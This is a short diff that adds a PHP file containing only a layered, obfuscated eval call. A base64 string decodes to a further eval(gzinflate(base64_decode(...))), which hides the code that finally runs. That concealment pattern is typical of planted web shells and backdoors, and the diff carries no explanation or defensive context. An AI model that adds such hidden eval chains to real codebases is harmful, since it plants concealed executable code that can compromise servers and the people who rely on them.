@@ -1,0 +1,2 @@
+<?php
+eval(base64_decode('ZXZhbChnemluZmxhdGUoYmFzZTY0X2RlY29kZSgnU3kxTHpORW9MaW1LTDhvdk1UVFdVQzhxS0UxU1VITDI4NGwwOGd2VWpmSnpqUWh5VmJKVzE5UzBCZ0E9JykpKTs='));
